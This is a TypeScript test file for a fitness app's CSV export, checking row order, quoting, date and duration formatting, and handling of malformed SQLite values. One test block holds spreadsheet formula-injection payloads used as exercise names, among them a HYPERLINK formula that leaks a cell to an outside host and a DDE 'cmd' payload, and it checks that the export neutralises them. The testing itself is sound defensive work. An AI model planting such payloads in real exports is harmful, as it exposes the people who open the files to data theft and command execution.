/*
 * Checks the export from stored rows to finished text: raw SQL fills an in-memory database,
 * getListAllMouvements reads the sets and getCsv writes them. Inserting by SQL lets the tests
 * store deleted rows and values of the wrong type. exoSeanceOf has to run first, because set
 * attaches its row to the id it returns. csvField is also tested alone for its quoting.
 */
import { describe, expect, it } from 'vitest';
import type { RepoContext } from '../../src/repositories/context';
import { getCsv, getListAllMouvements } from '../../src/repositories/csvExport';
import { getLastIdFromTable } from '../../src/repositories/params';
import { run } from '../../src/repositories/sqlite';
import { csvField } from '../../src/utils/csv';
import { createTestContext } from './testDb';

const HEADER = 'DATE,EXERCISE,NB_REPS,WEIGHT,DURATION';

/**
 * Returns the id of the t_exo_seance row, not of the exercise, because that is what t_mouvement
 * refers to. The deleted flag goes on both rows.
 */
function exoSeanceOf(ctx: RepoContext, name: string, deleted = 0): number {
  run(ctx.db, 'INSERT INTO t_exo (name, groupe_id, type, is_deleted) VALUES (?, 4, 0, ?)', [name, deleted]);
  // Read straight after the insert, before another row of t_exo can become the last one.
  const idExo = getLastIdFromTable(ctx.db, 't_exo');
  run(ctx.db, 'INSERT INTO t_exo_seance (id_seance, id_exo, is_deleted) VALUES (1, ?, ?)', [idExo, deleted]);
  return getLastIdFromTable(ctx.db, 't_exo_seance');
}

function set(ctx: RepoContext, idExoSeance: number, date: string, nbRep: number, charge: number, duration: number | null = null, deleted = 0): void {
  run(ctx.db, 'INSERT INTO t_mouvement (id_exo_seance, date_creation, nb_rep, charge, duration, is_deleted) VALUES (?, ?, ?, ?, ?, ?)', [
    idExoSeance,
    date,
    nbRep,
    charge,
    duration,
    deleted,
  ]);
}

function exportOf(ctx: RepoContext): string {
  return getCsv(ctx, getListAllMouvements(ctx));
}

describe('CSV export', () => {
  it('writes one row per live set, newest first, quoted where needed', async () => {
    const ctx = await createTestContext({ translations: { PDC: 'Poids du corps' } });
    const squat = exoSeanceOf(ctx, 'Squat, front');
    const plank = exoSeanceOf(ctx, 'Plank "hold"\nwall');
    const gone = exoSeanceOf(ctx, 'Curl', 1);
    set(ctx, squat, '2024-03-05 09:07:02', 8, 60);
    set(ctx, squat, '2024-03-05 09:10:00', 6, 62.5);
    // A charge of -1 means bodyweight, and the export writes the PDC translation instead of a
    // number.
    set(ctx, squat, '2024-03-06 18:00:00', 12, -1);
    // 95,000 ms is 1 minute 35 seconds, written 00:01:35.
    set(ctx, plank, '2024-12-31 23:59:59', 0, -1, 95_000);
    // By date this set would come third, but its own deleted flag keeps it out.
    set(ctx, squat, '2024-03-07 08:00:00', 5, 100, null, 1);
    // The exercise is deleted but the set is live, so it is still exported. The last argument but
    // one is the load, written in full as 0.30000000000000004; the final 0 is the duration, which
    // gives 00:00:00 where null gives an empty cell.
    set(ctx, gone, '2025-01-02 07:00:00', 10, 0.1 + 0.2, 0);

    // Rows are joined by CRLF with none after the last, while the line break inside the quoted
    // name stays a bare LF. A whole load keeps one decimal, as in 60.0.
    expect(exportOf(ctx)).toBe(
      [
        HEADER,
        '02-01-2025,Curl,10,0.30000000000000004,00:00:00',
        '31-12-2024,"Plank ""hold""\nwall",0,Poids du corps,00:01:35',
        '06-03-2024,"Squat, front",12,Poids du corps,',
        '05-03-2024,"Squat, front",6,62.5,',
        '05-03-2024,"Squat, front",8,60.0,',
      ].join('\r\n'),
    );
  });

  it('quotes a translated bodyweight text holding a comma', async () => {
    const ctx = await createTestContext({ translations: { PDC: 'Peso, corpo' } });
    set(ctx, exoSeanceOf(ctx, 'Dips'), '2024-03-05 09:07:02', 10, -1);
    expect(exportOf(ctx)).toBe(`${HEADER}\r\n05-03-2024,Dips,10,"Peso, corpo",`);
  });

  it('gives the header alone for an empty history', async () => {
    const ctx = await createTestContext();
    expect(getListAllMouvements(ctx)).toEqual([]);
    expect(exportOf(ctx)).toBe(HEADER);
  });

  it('reads a set as its record', async () => {
    const ctx = await createTestContext();
    set(ctx, exoSeanceOf(ctx, 'Row'), '2024-03-05 09:07:02', 10.9, 20);
    // The repetitions 10.9 are cut to 10, not rounded. Month 2 is March, and the date is read as
    // local time. toEqual ignores undefined properties, so the missing duration needs no mention.
    expect(getListAllMouvements(ctx)).toEqual([{ charge: 20, nbRep: 10, dateCreation: new Date(2024, 2, 5, 9, 7, 2), exoName: 'Row' }]);
  });

  // SQLite keeps values of another type than the column declares, and 9e999 overflows to infinity.
  // A numeric text such as '12.7' is still read, as 12; the unreadable values leave their own cell
  // empty without dropping the row.
  it.each([
    ['no repetitions', 'UPDATE t_mouvement SET nb_rep = NULL', '05-03-2024,Row,,20.0,'],
    ['repetitions as a text that is a number', "UPDATE t_mouvement SET nb_rep = '12.7'", '05-03-2024,Row,12,20.0,'],
    ['repetitions as a text', "UPDATE t_mouvement SET nb_rep = 'ten'", '05-03-2024,Row,,20.0,'],
    ['repetitions past every number', 'UPDATE t_mouvement SET nb_rep = 9e999', '05-03-2024,Row,,20.0,'],
    ['a load as a text', "UPDATE t_mouvement SET charge = 'heavy'", '05-03-2024,Row,10,,'],
    ['a load past every number', 'UPDATE t_mouvement SET charge = -9e999', '05-03-2024,Row,10,,'],
    ['a load as a blob', "UPDATE t_mouvement SET charge = x'0102'", '05-03-2024,Row,10,,'],
    ['repetitions, a date and a duration as blobs', "UPDATE t_mouvement SET nb_rep = x'01', date_creation = x'02', duration = x'03'", ',Row,,20.0,'],
    ['a date not in the storage form', "UPDATE t_mouvement SET date_creation = '2024-03-05T09:07:02'", ',Row,10,20.0,'],
    ['a duration as a text', "UPDATE t_mouvement SET duration = 'long'", '05-03-2024,Row,10,20.0,'],
  ])('writes a set with %s with that cell empty, and the other sets as they are', async (_case, update, row) => {
    const ctx = await createTestContext();
    const idExoSeance = exoSeanceOf(ctx, 'Row');
    set(ctx, idExoSeance, '2024-03-05 09:07:02', 10, 20);
    // The update has no WHERE clause, so it must run before the second set is inserted or it would
    // alter both.
    run(ctx.db, update);
    set(ctx, idExoSeance, '2024-03-06 09:00:00', 8, 22.5);
    expect(exportOf(ctx)).toBe([HEADER, '06-03-2024,Row,8,22.5,', row].join('\r\n'));
  });

  // A leading =, +, -, @, tab or carriage return gets an apostrophe in front, and quoting follows,
  // so the apostrophe ends up inside the quotes. The same characters further inside a name, as in
  // Pull-up, change nothing.
  it.each([
    ['=HYPERLINK("http://x.example/?leak="&A1)', `"'=HYPERLINK(""http://x.example/?leak=""&A1)"`],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['-2+3+cmd|x', "'-2+3+cmd|x"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    ['Squat =1', 'Squat =1'],
    ['Pull-up', 'Pull-up'],
  ])('writes the exercise name %j as the text %s, never as a formula', async (name, field) => {
    const ctx = await createTestContext();
    // The load -2.5 also starts with a minus but gets no apostrophe: the prefix is for texts, not
    // numbers.
    set(ctx, exoSeanceOf(ctx, name), '2024-03-05 09:07:02', 10, -2.5);
    expect(exportOf(ctx)).toBe(`${HEADER}\r\n05-03-2024,${field},10,-2.5,`);
  });

  // A comma, a double quote, a CR or an LF brings quotes; spaces, apostrophes and semicolons do
  // not.
  it.each([
    ['Bench', 'Bench'],
    ['', ''],
    ['Squat, front', '"Squat, front"'],
    ['12" box', '"12"" box"'],
    ['a\rb', '"a\rb"'],
    ['a\nb', '"a\nb"'],
    [" l'an ; x ", " l'an ; x "],
  ])('writes the field %j as %j', (text, field) => {
    expect(csvField(text)).toBe(field);
  });
});
